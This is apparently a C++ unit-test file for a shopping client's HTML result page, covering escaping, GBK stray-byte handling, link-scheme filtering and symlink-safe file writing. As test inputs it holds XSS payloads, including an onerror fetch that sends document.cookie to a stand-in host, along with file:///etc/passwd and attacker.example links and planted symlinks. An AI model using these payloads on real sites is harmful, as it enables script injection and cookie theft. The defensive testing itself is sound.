// The result page against fixtures written from its layout: tests/data/page/*.txt hold the
// blocks with their escapes spelled out (\r \n \t), one block line per file line, and inserted
// values marked ⟦name⟧.
#include <gtest/gtest.h>

#include <filesystem>
#include <functional>
#include <fstream>
#include <map>
#include <sstream>

#include "client/encoding.h"
#include "client/url_encode.h"
#include "present/page_links.h"
#include "present/result_page.h"
#include "support/fake_controls.h"
#include "support/page_file.h"
#include "support/platform/environment.h"
#include "support/platform/file_mode.h"
#include "support/temp_dir.h"

namespace pinlan {
namespace {

Text fixture(const std::string& name, const std::map<std::string, Text>& values = {}) {
  std::ifstream in(std::string(PINLAN_TEST_DATA_DIR) + "/page/" + name + ".txt");
  std::stringstream ss;
  ss << in.rdbuf();
  Text utf8;
  for (const char c : ss.str())
    if (c != '\n') utf8 += c;  // the file's own line breaks are not part of the text
  Text unescaped;
  for (std::size_t i = 0; i < utf8.size(); ++i) {
    if (utf8[i] == '\\' && i + 1 < utf8.size() && std::string("rnt").find(utf8[i + 1]) != std::string::npos) {
      unescaped += utf8[i + 1] == 'r' ? '\r' : utf8[i + 1] == 'n' ? '\n' : '\t';
      ++i;
    } else {
      unescaped += utf8[i];
    }
  }
  // The slot brackets have no GBK form: mark slots with control bytes before converting.
  unescaped = replaceAll(replaceAll(unescaped, "⟦", "\x01"), "⟧", "\x02");
  Text gbk = gbkFromUtf8(unescaped);
  for (const auto& [slot, value] : values) gbk = replaceAll(gbk, "\x01" + slot + "\x02", value);
  EXPECT_EQ(gbk.find('\x01'), Text::npos) << name << ": a slot was left unfilled";
  return gbk;
}

const std::map<std::string, Text> kIdentifiers = {
    {"XHTML 1.0 Transitional DTD system identifier",
     "http://www.w3.org/TR/xhtml1/DTD/xhtml1-transitional.dtd"},
    {"XHTML namespace name", "http://www.w3.org/1999/xhtml"},
};

const Text kChat = "http://amos1.taobao.com";
const std::vector<Text> kNoBadges;

ItemRecord sampleItem() {
  return {"http://s.click.taobao.com/t_8?e=7HZ6",
          "12.35",
          gbkFromUtf8("浙江 杭州"),
          gbkFromUtf8(" 小店 "),
          "http://img01.taobaocdn.com/bao/uploaded/i1/T1.jpg",
          "129.00",
          gbkFromUtf8("手机 话费")};
}

Text expectedCell(const ItemRecord& item, const Text& badge, DisplayMode mode, bool rebate) {
  const bool large = mode == DisplayMode::largePictures;
  const Text encodedNick = "%E5%B0%8F%E5%BA%97";
  const Text chat = fixture("chat_links", {{"ChatStatusBase", kChat}, {"encoded nick", encodedNick}});
  return fixture("cell_opening", {{"table height", large ? "220px" : "160px"}}) +
         fixture("item_block",
                 {{"click_url", item.click_url},
                  {"picture URL", item.pic_url + (large ? "_b.jpg" : "_160x160.jpg")},
                  {"title", item.title},
                  {"chat links", chat},
                  {"nick", gbkFromUtf8("小店")},
                  {"badge URL", badge},
                  {"item_location", item.item_location},
                  {"price", item.price},
                  {"rebate", rebate ? fixture("rebate", {{"commission", item.commission}}) : Text()}});
}

TEST(ResultPage, HeadsAndTailHaveTheirLengths) {
  EXPECT_EQ(fixture("head_large", kIdentifiers).size(), 861u);
  EXPECT_EQ(fixture("head_small", kIdentifiers).size(), 861u);
  EXPECT_EQ(fixture("tail").size(), 19u);
  EXPECT_EQ(fixture("cell_opening", {{"table height", "220px"}}).size(), 203u);
  std::map<std::string, Text> empty;
  for (const char* slot : {"click_url", "picture URL", "title", "chat links", "nick", "badge URL",
                           "item_location", "price", "rebate"})
    empty[slot] = "";
  // With its table height, the opening and the item block's fixed text come to 668 bytes.
  EXPECT_EQ(fixture("cell_opening", {{"table height", "220px"}}).size() + fixture("item_block", empty).size(), 668u);
}

TEST(ResultPage, EmptyListIsHeadPlusTail) {
  for (DisplayMode mode : {DisplayMode::largePictures, DisplayMode::smallPictures}) {
    const std::vector<ItemRecord> none;
    const Text page = renderResultPage({none, kNoBadges, "hollowfern", mode, kChat});
    const Text head = fixture(mode == DisplayMode::largePictures ? "head_large" : "head_small", kIdentifiers);
    EXPECT_EQ(page, head + fixture("tail"));
    EXPECT_EQ(page.size(), 880u);
  }
}

TEST(ResultPage, OneCellInEachModeWithAndWithoutRebate) {
  const std::vector<ItemRecord> items{sampleItem()};
  const std::vector<Text> badges{"http://pics.taobaocdn.com/newrank/s_blue_1.gif"};
  for (DisplayMode mode : {DisplayMode::largePictures, DisplayMode::smallPictures}) {
    const Text head = fixture(mode == DisplayMode::largePictures ? "head_large" : "head_small", kIdentifiers);
    for (const Text& nick : {Text("hollowfern"), Text("mynick")}) {
      const bool rebate = nick != "hollowfern";
      const Text page = renderResultPage({items, badges, nick, mode, kChat});
      EXPECT_EQ(page, head + expectedCell(items[0], badges[0], mode, rebate) + fixture("tail"));
      EXPECT_EQ(page.find(gbkFromUtf8("返利：")) != Text::npos, rebate);
    }
  }
}

// The page is built in blocks: cells of every length, some values longer than a block allows
// for, and a link shown twice in a cell on either side of a block's end, come out as cell after
// cell of the layout.
TEST(ResultPage, LongPagesOfUnevenCellsComeOutWhole) {
  std::vector<ItemRecord> items;
  std::vector<Text> badges;
  Text cells;
  for (std::size_t k = 0; k < 60; ++k) {
    ItemRecord item = sampleItem();
    const std::size_t filler = k == 7 ? 3000 : k == 8 ? 1300 : k * 53 % 700;
    item.click_url = "http://s.click/?a=1&b=\"<" + Text(filler, 'q') + ">" + std::to_string(k);
    items.push_back(item);
    badges.push_back("http://p/newrank/s_red_" + std::to_string(k % 5) + ".gif");
    ItemRecord shown = item;
    shown.click_url = replaceAll(replaceAll(replaceAll(replaceAll(item.click_url, "&", "&amp;"),
                                                       "<", "&lt;"), ">", "&gt;"), "\"", "&quot;");
    cells += expectedCell(shown, badges.back(), DisplayMode::largePictures, true);
  }
  const Text page = renderResultPage({items, badges, "mynick", DisplayMode::largePictures, kChat});
  EXPECT_EQ(page, fixture("head_large", kIdentifiers) + cells + fixture("tail"));
}

TEST(ResultPage, BadgesPairByPositionAndMissingOnesAreEmpty) {
  const std::vector<ItemRecord> items{sampleItem(), sampleItem()};
  const std::vector<Text> badges{"http://p/newrank/s_red_1.gif"};
  const Text page = renderResultPage({items, badges, "hollowfern", DisplayMode::largePictures, kChat});
  EXPECT_EQ(page, fixture("head_large", kIdentifiers) +
                      expectedCell(items[0], badges[0], DisplayMode::largePictures, false) +
                      expectedCell(items[1], "", DisplayMode::largePictures, false) + fixture("tail"));
}

// Values from the platform can never add markup or script to the page.
TEST(ResultPage, ValuesAreEscapedForWhereTheyLand) {
  ItemRecord item = sampleItem();
  item.title = gbkFromUtf8("a \"quoted\" <script>alert(1)</script> &amp; <span class=H>高亮</span> R&D &quot;");
  item.nick = "x<b>";
  item.price = "<i>1</i>";
  item.item_location = "a&b";
  item.commission = "</span><script>";
  item.click_url = "javascript:alert(1)";
  item.pic_url = "http://p/1.jpg\" onerror=\"alert(1)";
  const std::vector<ItemRecord> items{item};
  const std::vector<Text> badges{"JAVASCRIPT:x"};
  const Text page = renderResultPage({items, badges, "mynick", DisplayMode::largePictures, kChat});
  const Text body = page.substr(861, page.size() - 861 - 19);

  EXPECT_EQ(body.find("<script"), Text::npos);
  EXPECT_EQ(body.find("javascript:"), Text::npos);
  EXPECT_EQ(body.find("JAVASCRIPT:"), Text::npos);
  EXPECT_EQ(body.find("\" onerror"), Text::npos);
  EXPECT_NE(body.find("src=\"http://p/1.jpg&quot; onerror=&quot;alert(1)_b.jpg\""), Text::npos);
  EXPECT_NE(body.find("title=\"a &quot;quoted&quot; &lt;script&gt;"), Text::npos);
  // In the text the platform's highlight still renders; its references stay references.
  EXPECT_NE(body.find(gbkFromUtf8("&amp; <span class=H>高亮</span> R&amp;D &quot;</a>")), Text::npos);
  EXPECT_NE(body.find("  x&lt;b&gt;</a></h2>"), Text::npos);
  EXPECT_NE(body.find("&lt;i&gt;1&lt;/i&gt;"), Text::npos);
  EXPECT_NE(body.find(">a&amp;b</span>"), Text::npos);
  EXPECT_NE(body.find("&lt;/span&gt;&lt;script&gt;"), Text::npos);
  EXPECT_NE(body.find("href=\"\" \r\r\ntarget"), Text::npos);  // no link for a non-web address
  EXPECT_NE(body.find("<img src=\"\" border=\"0\" />"), Text::npos);
}

// How often `m` stands in `page` as markup: for '&', every one that does not open one of the
// escapes the page writes.
std::size_t rawCount(const Text& page, char m) {
  std::size_t n = 0;
  for (std::size_t i = 0; i < page.size(); ++i) {
    if (page[i] != m) continue;
    const std::string_view rest = std::string_view(page).substr(i);
    if (m == '&' && (rest.starts_with("&amp;") || rest.starts_with("&lt;") ||
                     rest.starts_with("&gt;") || rest.starts_with("&quot;")))
      continue;
    ++n;
  }
  return n;
}

// Only a valid GBK pair is copied whole. A byte that is no pair's first byte (80, which iconv
// writes for the euro sign and the browser shows as one, or FF), or a first byte whose next
// byte cannot end a pair, stands alone and the markup byte after it is escaped: a title
// "\x80<img src=x onerror=...>" or a picture address "...\x80\" onerror=..." used to reach the
// page as a live tag or attribute. Each hostile value must add no markup byte to the page but
// the '"' that plain text may hold.
TEST(ResultPage, StrayBytesNeverCarryMarkupIntoThePage) {
  struct Field {
    const char* name;
    Text ItemRecord::*member;
    bool address;          // goes in only as a web address
    std::size_t textSlots;  // places where it lands as text, where '"' needs no escape
  };
  const Field fields[] = {
      {"title", &ItemRecord::title, false, 1},
      {"pic_url", &ItemRecord::pic_url, true, 0},
      {"click_url", &ItemRecord::click_url, true, 0},
      {"nick", &ItemRecord::nick, false, 1},
      {"price", &ItemRecord::price, false, 1},
      {"item_location", &ItemRecord::item_location, false, 1},
      {"commission", &ItemRecord::commission, false, 1},
  };
  const Text strays[] = {
      "\x80",          // the euro sign as iconv writes it
      "\xFF",          // never a first byte
      "\x81", "\xFE",  // first bytes, followed by the markup byte itself
      "\x81\x7F",      // a first byte and 7F, which ends no pair
      "\x81\x3F",      // a first byte and '?', below the second-byte range
      "\xD6\xD0\x80",  // a real character, then 80
      "\x80\x81",      // 80, then a first byte
  };
  const std::vector<Text> badges{"http://p/newrank/s_red_1.gif"};
  const auto render = [&](const Field& f, const Text& value) {
    ItemRecord item = sampleItem();
    item.*f.member = (f.address ? "http://h/" : "") + value;
    const std::vector<ItemRecord> items{item};
    return renderResultPage({items, badges, "mynick", DisplayMode::largePictures, kChat});
  };
  for (const Field& f : fields) {
    for (const Text& stray : strays) {
      for (const char m : {'"', '<', '>', '&'}) {
        SCOPED_TRACE(std::string(f.name) + " / " + stray + m);
        const Text hostile = render(f, "v" + stray + m + "w");
        const Text plain = render(f, "v" + stray + "w");
        EXPECT_EQ(rawCount(hostile, m), rawCount(plain, m) + (m == '"' ? f.textSlots : 0));
      }
      // A first byte at the very end of a value takes nothing of the page after it.
      const Text endsInStray = render(f, "v" + stray);
      const Text plain = render(f, "v");
      for (const char m : {'"', '<', '>', '&'}) {
        SCOPED_TRACE(std::string(f.name) + " ends in " + stray);
        EXPECT_EQ(rawCount(endsInStray, m), rawCount(plain, m));
      }
    }
  }
  // The two attacks as sent, each character as the conversion and the escaping leave it.
  ItemRecord item = sampleItem();
  item.title = gbkFromUtf8("€<img src=x onerror=fetch('//e/'+document.cookie) €>");
  item.pic_url = gbkFromUtf8("http://h/€\" onerror=fetch('//e/') x=€\"");
  const std::vector<ItemRecord> items{item};
  const Text page = renderResultPage({items, badges, "mynick", DisplayMode::largePictures, kChat});
  EXPECT_EQ(page.find("<img src=x"), Text::npos);
  EXPECT_EQ(page.find("\" onerror"), Text::npos);
  EXPECT_NE(page.find("title=\"?&lt;img src=x onerror=fetch('//e/'+document.cookie) ?&gt;\""),
            Text::npos);
  EXPECT_NE(page.find("src=\"http://h/?&quot; onerror=fetch('//e/') x=?&quot;_b.jpg\""),
            Text::npos);
}

// Only an address that starts "http://" or "https://", in either case, becomes a picture.
TEST(ResultPage, OnlyWebAddressesBecomePictures) {
  const struct {
    const char* address;
    bool shown;
  } rows[] = {
      {"http://h/p", true}, {"https://h/p", true}, {"HTTPS://h", true}, {"hTtP://h", true},
      {"http://", true},    {"https://", true},    {"https:/", false},  {"http:/h/p", false},
      {"https//h/p", false}, {"httpx://h", false}, {"htt://h/p", false}, {"ftp://h/p", false},
      {"", false},          {" http://h", false},  {"\x80http://h", false}, {"http:\\\\h", false},
  };
  for (const auto& row : rows) {
    ItemRecord item = sampleItem();
    item.pic_url = row.address;
    const std::vector<ItemRecord> items{item};
    const Text page = renderResultPage({items, kNoBadges, "mynick", DisplayMode::largePictures, kChat});
    EXPECT_EQ(page.find("src=\"" + Text(row.address) + "_b.jpg\"") != Text::npos, row.shown)
        << row.address;
    EXPECT_EQ(page.find("src=\"\" class=\"b1\"") != Text::npos, !row.shown) << row.address;
  }
}

// The page converts all nicks at once; each cell must still show and link the nick exactly as
// converting it alone gives: blanks trimmed, a stray or unconvertible byte as "?", the link cut
// at a zero byte, cells of the current platform (which show no nick) in between taking none.
TEST(ResultPage, EachCellShowsAndLinksItsOwnNick) {
  const Text fw = "\xA1\xA1";
  const std::vector<Text> nicks = {
      gbkFromUtf8(" 小店 "), "", fw + "a" + fw, "\x81", "a\x80" "b", Text("a\0b", 3), Text("\0", 1),
      "\xD6\xD0\x81", "x<b>&", "\xFE\xFE", "   ", gbkFromUtf8("蓝天优品专卖店"), "last\xD6"};
  std::vector<ItemRecord> items;
  std::vector<std::size_t> designed;
  for (std::size_t k = 0; k < nicks.size(); ++k) {
    ItemRecord item = sampleItem();
    item.nick = nicks[k];
    items.push_back(item);
    designed.push_back(items.size() - 1);
    if (k % 3 == 1) {  // a current platform's cell after every third
      ItemRecord current = sampleItem();
      current.nick = "never shown";
      current.shop_type = gbkFromUtf8("天猫");
      items.push_back(current);
    }
  }
  const Text page = renderResultPage({items, kNoBadges, "mynick", DisplayMode::largePictures, kChat});

  const auto between = [&](std::string_view open, std::string_view close) {
    std::vector<Text> found;
    for (std::size_t at = page.find(open); at != Text::npos; at = page.find(open, at + 1)) {
      const std::size_t from = at + open.size();
      found.push_back(page.substr(from, page.find(close, from) - from));
    }
    return found;
  };
  std::vector<Text> wantLinks;
  std::vector<Text> wantShown;
  for (const std::size_t k : designed) {
    Text nick = items[k].nick;
    const Text encoded = EncodeWholeValue(nick, true);
    wantLinks.insert(wantLinks.end(), {encoded, encoded});  // the message and status links
    wantShown.push_back(replaceAll(replaceAll(replaceAll(nick, "&", "&amp;"), "<", "&lt;"), ">", "&gt;"));
  }
  EXPECT_EQ(between(".ww?v=2&uid=", "&s=1\""), wantLinks);
  EXPECT_EQ(between("<span id=\"img_title_1\" class=\"f12gray\">  ", "</a></h2>"), wantShown);
  EXPECT_EQ(page.find("never shown"), Text::npos);
}

TEST(ResultPage, WriteReplacesTheFileWhole) {
  const test::ScopedTempDir tmp("write");
  const std::filesystem::path dir = tmp.path();
  const auto path = dir / "taobao.html";
  ASSERT_TRUE(writeResultPage(path, "first, longer page"));
  ASSERT_TRUE(writeResultPage(path, Text("sec\0nd", 6)));
  std::ifstream in(path, std::ios::binary);
  const std::string content((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  EXPECT_EQ(content, Text("sec\0nd", 6));
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(dir), {}), 1);  // no temporary left
  EXPECT_FALSE(writeResultPage(dir / "missing-dir" / "taobao.html", "x"));
}

TEST(BuildResultPage, WritesShowsAndGivesTheCategoryListBack) {
  const test::ScopedTempDir tmp("build");
  test::FakeControls controls;
  Session session(controls, Endpoints::onServer("http://127.0.0.1:9"));
  controls.enable(Control::categoryList, false);
  controls.check(Control::smallPictureRadio);
  const std::uint64_t serial = session.state.with([](SearchState& s) {
    s.items = {sampleItem()};
    s.itemsSerial = ++s.searchSerial;
    return s.itemsSerial;
  });
  buildResultPage(session, serial);
  const auto path = test::pageFile();
  ASSERT_TRUE(std::filesystem::exists(path));
  std::ifstream in(path, std::ios::binary);
  const std::string page((std::istreambuf_iterator<char>(in)), {});
  EXPECT_NE(page.find("_160x160.jpg"), std::string::npos);
  EXPECT_EQ(controls.navigations(), std::vector<Text>{path.string()});
  EXPECT_TRUE(controls.isEnabled(Control::categoryList));
}

TEST(BuildResultPage, ANewerSearchStopsTheBuild) {
  const test::ScopedTempDir tmp("stale");
  test::FakeControls controls;
  Session session(controls, Endpoints::onServer("http://127.0.0.1:9"));
  controls.enable(Control::categoryList, false);
  const std::uint64_t serial = session.state.with([](SearchState& s) {
    s.items = {sampleItem()};
    s.itemsSerial = ++s.searchSerial;
    ++s.searchSerial;  // a newer search has started
    return s.itemsSerial;
  });
  buildResultPage(session, serial);
  EXPECT_FALSE(std::filesystem::exists(test::pageFile()));
  EXPECT_TRUE(controls.navigations().empty());
  // The category list is the newer search's to give back.
  EXPECT_FALSE(controls.isEnabled(Control::categoryList));
}

// Where the page goes: a folder only this user can write, or none at all.
struct ResultFolderCase : ::testing::Test {
  const test::ScopedTempDir tmp{"folder"};  // puts the temporary-folder variables back afterwards
  const std::filesystem::path base = tmp.path() / "base";
  const std::filesystem::path own = base / test::ownResultFolderName();
  void SetUp() override {
    std::filesystem::create_directory(base);
    test::useTemporaryFolder(base);
  }
  std::filesystem::path folder(const char* name, unsigned mode) {
    const auto p = tmp.path() / name;
    std::filesystem::create_directory(p);
    test::setModeBits(p, mode);
    return p;
  }
};

TEST_F(ResultFolderCase, AFolderOfOurOwnInTheTemporaryFolderMadePrivateAndFoundAgain) {
  EXPECT_EQ(resultFolder(), own);
  EXPECT_EQ(resultPagePath(), own / "taobao.html");
  EXPECT_TRUE(std::filesystem::is_directory(own));
  if (test::kHasModeBits) {
    EXPECT_EQ(test::modeBits(own), 0700u);
  }
  EXPECT_EQ(resultFolder(), own);  // found again as it was left
}

TEST_F(ResultFolderCase, RuntimeFolderWhenItIsPrivate) {
  if (!test::hasXdgFolders()) GTEST_SKIP() << "no XDG runtime folder on this system: the page goes under %TEMP%";
  const auto runtime = folder("runtime", 0700);
  test::setVariable("XDG_RUNTIME_DIR", runtime.string());
  EXPECT_EQ(resultFolder(), runtime);
  EXPECT_EQ(resultPagePath(), runtime / "taobao.html");
  EXPECT_FALSE(std::filesystem::exists(own));

  // A runtime folder others may write, or a link standing for one, is passed over.
  const auto open = folder("runtime-open", 0755);
  std::filesystem::create_directory_symlink(runtime, tmp.path() / "runtime-link");
  for (const auto& unfit : {open, tmp.path() / "runtime-link", tmp.path() / "missing"}) {
    SCOPED_TRACE(unfit.string());
    test::setVariable("XDG_RUNTIME_DIR", unfit.string());
    EXPECT_EQ(resultFolder(), own);
    EXPECT_EQ(test::modeBits(own), 0700u);
  }
}

TEST_F(ResultFolderCase, AFolderPlantedUnderOurNameIsNeitherUsedNorChanged) {
  const auto target = folder("theirs", 0700);
  struct Plant {
    const char* what;
    std::function<bool()> make;  // false: this system does not let the test plant it
    unsigned mode;                // the mode it must still have afterwards
    bool needsModes;              // only a system with mode bits can tell it from our own
  } plants[] = {
      {"a link to a private folder", [&] { return test::makeSymlink(target, own); }, 0777, false},
      {"open to everyone", [&] { return std::filesystem::create_directory(own); }, 0777, true},
      {"open to the group", [&] { return std::filesystem::create_directory(own); }, 0770, true},
      {"a file", [&] { return static_cast<bool>(std::ofstream(own) << "x"); }, 0600, false},
  };
  for (const Plant& plant : plants) {
    if (plant.needsModes && !test::kHasModeBits) continue;
    SCOPED_TRACE(plant.what);
    std::filesystem::remove_all(own);
    if (!plant.make()) continue;
    if (!test::isSymlink(own)) test::setModeBits(own, plant.mode);
    EXPECT_EQ(resultFolder(), std::nullopt);
    EXPECT_EQ(resultPagePath(), std::nullopt);
    if (test::kHasModeBits) {
      EXPECT_EQ(test::modeBits(own), plant.mode);
    }
  }
  // Someone else's folder, closed as ours would be: only root can make one to try.
  std::filesystem::remove_all(own);
  std::filesystem::create_directory(own);
  test::setModeBits(own, 0700);
  if (test::handToAnotherUser(own)) {
    EXPECT_EQ(resultFolder(), std::nullopt);
  }
}

// The page reaches the view by the path it was written to, whatever the folder is called.
TEST(BuildResultPage, AFolderWithAChineseNameIsShown) {
  const test::ScopedTempDir tmp("用户临时");
  test::FakeControls controls;
  Session session(controls, Endpoints::onServer("http://127.0.0.1:9"));
  const std::uint64_t serial = session.state.with([](SearchState& s) {
    s.items = {sampleItem()};
    s.itemsSerial = ++s.searchSerial;
    return s.itemsSerial;
  });
  buildResultPage(session, serial);
  const auto shown = controls.navigations();
  ASSERT_EQ(shown.size(), 1u);
  // navigate() takes GBK; the desktop program turns it back into the UTF-8 path it opens.
  const std::string utf8 = utf8FromGbk(shown[0]);
  const std::filesystem::path opened(std::u8string(utf8.begin(), utf8.end()));
  EXPECT_EQ(opened, test::pageFile());
  EXPECT_TRUE(std::filesystem::is_regular_file(opened));
  EXPECT_EQ(navigationTarget(test::pageFile()), shown[0]);
  // A name GBK cannot spell would open another file: it is not offered at all.
  EXPECT_EQ(navigationTarget("/tmp/\xED\x95\x9C/taobao.html"), std::nullopt);  // Hangul
  EXPECT_EQ(navigationTarget("/tmp/\xFF/taobao.html"), std::nullopt);          // not UTF-8
}

// A page that cannot be written is not shown; the status label says so while that lasts.
TEST(BuildResultPage, AnUnwritablePageKeepsTheViewAndSaysSoInTheStatusLabel) {
  struct Label {
    Text text;
    bool shown;
  };
  for (const Label& before : {Label{gbkFromUtf8("淘客佣金返还帐号[abc]"), true},
                              Label{gbkFromUtf8("发现新版正在更新"), false}}) {
    SCOPED_TRACE(before.shown ? "label shown" : "label hidden");
    const test::ScopedTempDir tmp("unwritable");
    test::useTemporaryFolder(tmp.path());
    const auto own = tmp.path() / test::ownResultFolderName();
    std::ofstream(own) << "planted";
    test::FakeControls controls;
    Session session(controls, Endpoints::onServer("http://127.0.0.1:9"));
    controls.setText(Control::StatusLabel, before.text);
    controls.show(Control::StatusLabel, before.shown);
    const auto build = [&] {
      controls.enable(Control::categoryList, false);
      const std::uint64_t serial = session.state.with([](SearchState& s) {
        s.items = {sampleItem()};
        s.itemsSerial = ++s.searchSerial;
        return s.itemsSerial;
      });
      buildResultPage(session, serial);
      EXPECT_TRUE(controls.isEnabled(Control::categoryList));
    };

    build();
    build();
    EXPECT_TRUE(controls.navigations().empty());
    EXPECT_EQ(controls.text(Control::StatusLabel), pageFaultText());
    EXPECT_TRUE(controls.isShown(Control::StatusLabel));
    EXPECT_TRUE(controls.messages().empty());  // no box for it, and not one a build

    std::filesystem::remove(own);  // the folder can be made again
    build();
    EXPECT_EQ(controls.navigations().size(), 1u);
    EXPECT_EQ(controls.text(Control::StatusLabel), before.text);
    EXPECT_EQ(controls.isShown(Control::StatusLabel), before.shown);
  }
}

// The page's temporary file cannot be guessed and is never opened through a link.
TEST(ResultPage, LinksPlantedBesideThePageAreNotFollowed) {
  const test::ScopedTempDir tmp("links");
  const auto victim = tmp.path() / "victim";
  std::ofstream(victim) << "keep";
  const auto page = tmp.path() / "taobao.html";
  // The names the page writer once used, and the page's own name.
  if (!test::makeSymlink(victim, page)) GTEST_SKIP() << "no symbolic link can be made here";
  for (int n = 1; n <= 16; ++n) {
    ASSERT_TRUE(test::makeSymlink(
        victim, tmp.path() / ("taobao.html.tmp" + std::to_string(test::processId()) + "-" + std::to_string(n))));
  }
  {
    const test::ScopedUmask openUmask(0);
    ASSERT_TRUE(writeResultPage(page, "page"));
  }
  std::ifstream in(victim);
  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), {}), "keep");
  EXPECT_FALSE(test::isSymlink(page));
  if (test::kHasModeBits) {
    EXPECT_EQ(test::modeBits(page) & 0777, 0600u);
  }
}

TEST(PageLinks, OnlyWebAddressesLeaveThePage) {
  struct Case {
    const char* address;
    bool leaves;
  } cases[] = {
      // What the page links to.
      {"http://s.click.taobao.com/t_8?e=7HZ6", true},
      {"https://item.taobao.com/item.htm?id=1", true},
      {"HTTP://EXAMPLE.COM/", true},
      {"http://127.0.0.1:8080/msg.ww?v=2&uid=%E5%B0%8F&s=1", true},
      // Other programs' schemes.
      {"ssh://attacker.example/", false},
      {"smb://host/share", false},
      {"file:///etc/passwd", false},
      {"javascript:alert(1)", false},
      {"mailto:someone@example.com", false},
      {"data:text/html,<b>x</b>", false},
      {"about:blank", false},
      {"x-custom-handler://run?cmd=1", false},
      {"steam://run/1", false},
      // Near misses.
      {"", false},
      {"http:", false},
      {"http://", false},
      {"http:///etc/passwd", false},
      {"http:/host/", false},
      {"httpx://host/", false},
      {" http://host/", false},
      {"http://host/\n--option", false},
      {"http://host/a b", false},
      {"http://ho\tst/", false},
  };
  for (const Case& c : cases) EXPECT_EQ(mayLeaveThePage(c.address), c.leaves) << c.address;
}

TEST(PageLinks, TheViewTakesSchemesForAddressesAndEverythingElseForAPagesPath) {
  struct Case {
    std::string_view target;
    bool address;
  };
  const Case cases[] = {
      {"about:blank", true},
      {"http://127.0.0.1:8080/a:b", true},
      {"file:///tmp/taobao.html", true},
      // The page's own paths: a colon further on is part of a name, and a drive letter is no
      // scheme, or a Windows page would go to the view unconverted.
      {"/tmp/pinlan-1000/taobao.html", false},
      {"/tmp/a:b/taobao.html", false},
      {"C:\\Users\\wu\\AppData\\Local\\Temp\\taobao.html", false},
      {"C:/Users/wu/taobao.html", false},
      {"\\\\server\\share\\a:b\\taobao.html", false},
      {"", false},
  };
  for (const Case& c : cases) EXPECT_EQ(isViewAddress(c.target), c.address) << c.target;
}

}  // namespace
}  // namespace pinlan
